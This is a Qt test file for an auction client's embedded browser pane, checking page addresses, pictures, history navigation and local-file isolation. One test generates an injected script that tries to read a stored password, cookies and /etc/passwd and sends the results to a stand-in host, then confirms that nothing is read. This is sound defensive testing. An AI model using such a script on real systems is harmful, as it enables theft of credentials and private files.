// An item in the browser pane against sitesim: the saved part is a document
// of the item page's own address, so its pictures and links are the site's
// and the three pages of an item keep their places in the pane's history;
// and no page the pane shows, whatever its origin, reads the user's files.

#include "DesktopWorld.h"

#include "app/KeloCommands.h"
#include "base/DesktopText.h"
#include "item/ButtonBar.h"
#include "item/ItemOpening.h"
#include "item/ItemSummary.h"
#include "item/KeloHtmlView.h"
#include "listing/MemoryResultList.h"
#include "listing/QuietPorts.h"
#include "net/CookieFile.h"
#include "net/JString.h"

#include <QSignalSpy>
#include <QTest>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <algorithm>
#include <filesystem>
#include <memory>

using namespace kelo;
using namespace kelo::desktop;
using kelo::desktop::test::DesktopWorld;
using kelo::desktop::test::SaveScreenshot;

namespace {

constexpr int LOAD_TIMEOUT_MS = 30000;
// Every auction of this lot runs for an hour at least.
const QString RUNNING_LOT = QStringLiteral("管理00番");

class NoBrowser : public Browser {
public:
    void ShowInBrowser(std::string_view) override {}
};

std::vector<ListingRow> RunningItems() {
    MemoryResultList list;
    kelo::QuietProgress progress;
    kelo::NoMessages pump;
    NoBrowser browser;
    ButtonBar bar;
    KeloCommands commands({list, progress, pump, browser, bar});
    commands.OnSearchTarget(SEARCH_TARGET_ALL, ToSjis(RUNNING_LOT));
    return list.Rows();
}

QUrl Address(const std::string& url) { return QUrl(QString::fromStdString(url)); }

// Tries to read each file with XMLHttpRequest and with fetch, and tells what
// it read (nothing, when refused) to sitesim and in window.keloReads, as
// "how|file|text"; window.keloDone is set at the end. One line: the site
// makes a line break of a description a "<br>".
std::string ReadingScript(const std::string& tag, const std::vector<std::string>& files) {
    std::string list;
    for (const std::string& file : files)
        list += (list.empty() ? "'" : ",'") + QUrl::fromLocalFile(QString::fromStdString(file)).toString().toStdString() + "'";
    std::string script = "<script>\n(function () {\n"
           "  window.keloReads = [];\n"
           "  function report(query) { new Image().src = 'http://control.sitesim.test/report?tag=" + tag +
           "&' + query; }\n"
           "  function said(how, file, text) {\n"
           "    text = text.substr(0, 40); window.keloReads.push(how + '|' + file + '|' + text);\n"
           "    report('how=' + how + '&file=' + encodeURIComponent(file) + '&read=' + encodeURIComponent(text));\n"
           "  }\n"
           "  var files = [" + list + "];\n"
           "  var reads = files.map(function (file) {\n"
           "    try { var x = new XMLHttpRequest(); x.open('GET', file, false); x.send(); said('xhr', file, x.responseText || ''); }\n"
           "    catch (e) { said('xhr', file, ''); }\n"
           "    return fetch(file).then(function (r) { return r.text(); })\n"
           "      .then(function (t) { said('fetch', file, t); }, function () { said('fetch', file, ''); });\n"
           "  });\n"
           "  Promise.all(reads).then(function () { window.keloDone = true; setTimeout(function () { report('done=1'); }, 300); });\n"
           "})();\n</script>";
    std::replace(script.begin(), script.end(), '\n', ' ');
    return script;
}

} // namespace

class ItemPaneWebTest : public QObject {
    Q_OBJECT

    std::unique_ptr<DesktopWorld> world_;
    std::vector<ListingRow> items_;
    std::unique_ptr<KeloHtmlView> pane_;
    ButtonBar bar_;

    template <typename Start> bool LoadsOk(Start start) {
        QSignalSpy loaded(pane_.get(), &KeloHtmlView::pageLoaded);
        start();
        return loaded.wait(LOAD_TIMEOUT_MS) && loaded.last().first().toBool();
    }

    QVariant Evaluate(const QString& script) {
        QVariant result;
        bool done = false;
        pane_->View()->page()->runJavaScript(script, [&](const QVariant& value) {
            result = value;
            done = true;
        });
        (void)QTest::qWaitFor([&] { return done; }, LOAD_TIMEOUT_MS);
        return result;
    }

    // Every picture of the page loaded and drawn: none is a broken box.
    bool PicturesShown() {
        return QTest::qWaitFor(
            [&] {
                return Evaluate(QStringLiteral("Array.prototype.every.call(document.images, "
                                               "function (i) { return i.complete && i.naturalWidth > 0; })"))
                    .toBool();
            },
            LOAD_TIMEOUT_MS);
    }

    std::string Reports() { return world_->Site().Get("control.sitesim.test", "/reports"); }

private slots:
    void initTestCase() {
        world_ = std::make_unique<DesktopWorld>();
        QVERIFY(world_->SiteIsUp());
        KeloHtmlView::ApplyProxySettingsBeforeStart(world_->Settings());
        items_ = RunningItems();
        QVERIFY(items_.size() >= 3);
        pane_ = std::make_unique<KeloHtmlView>();
        pane_->resize(900, 700);
        pane_->show();
        QVERIFY(QTest::qWaitForWindowExposed(pane_.get()));
    }

    void cleanupTestCase() {
        pane_.reset();
        world_.reset();
    }

    void itemShowsUnderItsAddressWithItsPicture() {
        const ListingRow& item = items_[0];
        QVERIFY(LoadsOk([&] { QVERIFY(OpenItemPage(item.url, item.title, bar_, *pane_)); }));
        QCOMPARE(pane_->View()->url(), Address(item.url));
        // The part is still saved where the history and the terminal front end find it.
        QVERIFY(kelo::test::FileExists(world_->CacheFolder() + "/" + ItemIdFromUrl(item.url)));
        QVERIFY(PicturesShown());
        QCOMPARE(Evaluate(QStringLiteral("document.querySelector('img[src$=\"_1.jpg\"]').naturalWidth")).toInt(), 200);
        QTest::qWait(500);
        SaveScreenshot(pane_.get(), "item-pane-picture");

        // The seller's link, clicked, goes to the site's seller page, and Back returns.
        const QVariantList box = Evaluate(QStringLiteral(
            "(function () { var a = document.querySelector('a[href*=\"rating\"]'); a.scrollIntoView();"
            " var r = a.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")).toList();
        QCOMPARE(box.size(), 2);
        const QPoint link(box[0].toInt(), box[1].toInt());
        QVERIFY(LoadsOk([&] { QTest::mouseClick(pane_->View()->focusProxy(), Qt::LeftButton, {}, link); }));
        QVERIFY2(pane_->View()->url().toString().contains(QStringLiteral("user.vanto.test/jp/show/rating")),
                 qPrintable(pane_->View()->url().toString()));
        QVERIFY(PicturesShown());
        QVERIFY(LoadsOk([&] { pane_->View()->page()->triggerAction(QWebEnginePage::Back); }));
        QCOMPARE(pane_->View()->url(), Address(item.url));
        QVERIFY(PicturesShown());
    }

    void itsPagesKeepTheirAddressesForBackAndForward() {
        const ListingRow& item = items_[1];
        QVERIFY(LoadsOk([&] { QVERIFY(OpenItemPage(item.url, item.title, bar_, *pane_)); }));
        QVERIFY(LoadsOk([&] { QVERIFY(OpenCurrentItemPage(SUMMARY_BID_HISTORY, bar_, *pane_)); }));
        const QUrl history = pane_->View()->url();
        QVERIFY2(history.toString().contains(QStringLiteral("bid_hist?aID=")), qPrintable(history.toString()));
        QVERIFY(LoadsOk([&] { QVERIFY(OpenCurrentItemPage(SUMMARY_QANDA, bar_, *pane_)); }));
        QVERIFY2(pane_->View()->url().toString().contains(QStringLiteral("qanda?aID=")),
                 qPrintable(pane_->View()->url().toString()));

        QVERIFY(LoadsOk([&] { pane_->View()->page()->triggerAction(QWebEnginePage::Back); }));
        QCOMPARE(pane_->View()->url(), history);
        QVERIFY(Evaluate(QStringLiteral("document.body.innerText")).toString().contains(QStringLiteral("入札者")));
        QVERIFY(LoadsOk([&] { pane_->View()->page()->triggerAction(QWebEnginePage::Back); }));
        QCOMPARE(pane_->View()->url(), Address(item.url));
        QVERIFY(PicturesShown());
        QVERIFY(LoadsOk([&] { pane_->View()->page()->triggerAction(QWebEnginePage::Forward); }));
        QCOMPARE(pane_->View()->url(), history);
    }

    // A seller's script in a description, and the same script in a start
    // page, try to read the stored password, the cookies and a system file.
    void noPageReadsTheUsersFiles_data() {
        QTest::addColumn<QString>("tag");
        QTest::newRow("item under its address") << QStringLiteral("item");
        QTest::newRow("saved part as a file") << QStringLiteral("file");
        QTest::newRow("start page") << QStringLiteral("start");
    }

    void noPageReadsTheUsersFiles() {
        QFETCH(QString, tag);
        QVERIFY(world_->SignIn());
        const std::string cookies = SharedCookieFile();
        QVERIFY(kelo::test::FileExists(cookies));
        const std::filesystem::path settings =
            std::filesystem::path(std::getenv("XDG_CONFIG_HOME")) / "Local AppWizard-Generated Applications/Kelo.ini";
        std::filesystem::create_directories(settings.parent_path());
        kelo::test::WriteFileBytes(settings.string(), "[OPTION]\nPASSWORD=hunter2\n");
        const std::vector<std::string> files = {settings.string(), cookies, "/etc/passwd"};
        const std::string script = ReadingScript(tag.toStdString(), files);

        const ListingRow& item = items_[2];
        const std::string id = ItemIdFromUrl(item.url);
        if (tag == QLatin1String("start")) {
            kelo::test::WriteFileBytes(world_->CacheFolder() + "/welcome.htm",
                                       "<html><body>start" + script + "</body></html>");
            QVERIFY(LoadsOk([&] { pane_->OpenStartPage(); }));
        } else {
            QVERIFY(!world_->Site().Get("control.sitesim.test",
                                        "/describe?aID=" + id + "&html=" + QUrl::toPercentEncoding(QString::fromStdString(script)).toStdString())
                         .empty());
            QVERIFY(!ShowItemSummary(item.url, SUMMARY_ITEM_PAGE, bar_).empty());
            const std::string saved = world_->CacheFolder() + "/" + id;
            QVERIFY(kelo::test::ReadFileBytes(saved).find("XMLHttpRequest") != std::string::npos);
            if (tag == QLatin1String("item"))
                QVERIFY(LoadsOk([&] { pane_->ShowSavedPage(saved, item.url); }));
            else
                QVERIFY(LoadsOk([&] { pane_->ShowInBrowser(saved); }));
        }

        QVERIFY(QTest::qWaitFor([&] { return Evaluate(QStringLiteral("window.keloDone === true")).toBool(); },
                                LOAD_TIMEOUT_MS));
        const QStringList reads = Evaluate(QStringLiteral("window.keloReads")).toStringList();
        QCOMPARE(reads.size(), int(files.size()) * 2);
        for (const QString& read : reads)
            QVERIFY2(read.endsWith(QLatin1Char('|')), qPrintable(read));

        // A page of the site may send what it read anywhere (here to sitesim,
        // which lists a report's fields in name order); a local page may not.
        const std::string done = "done=1&tag=" + tag.toStdString() + "\n";
        if (tag != QLatin1String("item")) {
            QTest::qWait(1000);
            QVERIFY2(Reports().find("&tag=" + tag.toStdString()) == std::string::npos, Reports().c_str());
        } else {
            QVERIFY2(QTest::qWaitFor([&] { return Reports().find(done) != std::string::npos; }, LOAD_TIMEOUT_MS),
                     Reports().c_str());
            int sent = 0;
            const std::string reports = Reports();
            for (std::size_t at = 0, end; (end = reports.find('\n', at)) != std::string::npos; at = end + 1) {
                const std::string line = reports.substr(at, end - at);
                if (line.find("&how=") == std::string::npos)
                    continue;
                ++sent;
                QVERIFY2(line.find("&read=&tag=") != std::string::npos, line.c_str());
            }
            QCOMPARE(sent, int(files.size()) * 2);
        }
        world_->Site().Get("control.sitesim.test", "/reset");
    }
};

QTEST_MAIN(ItemPaneWebTest)
#include "ItemPaneWebTest.moc"
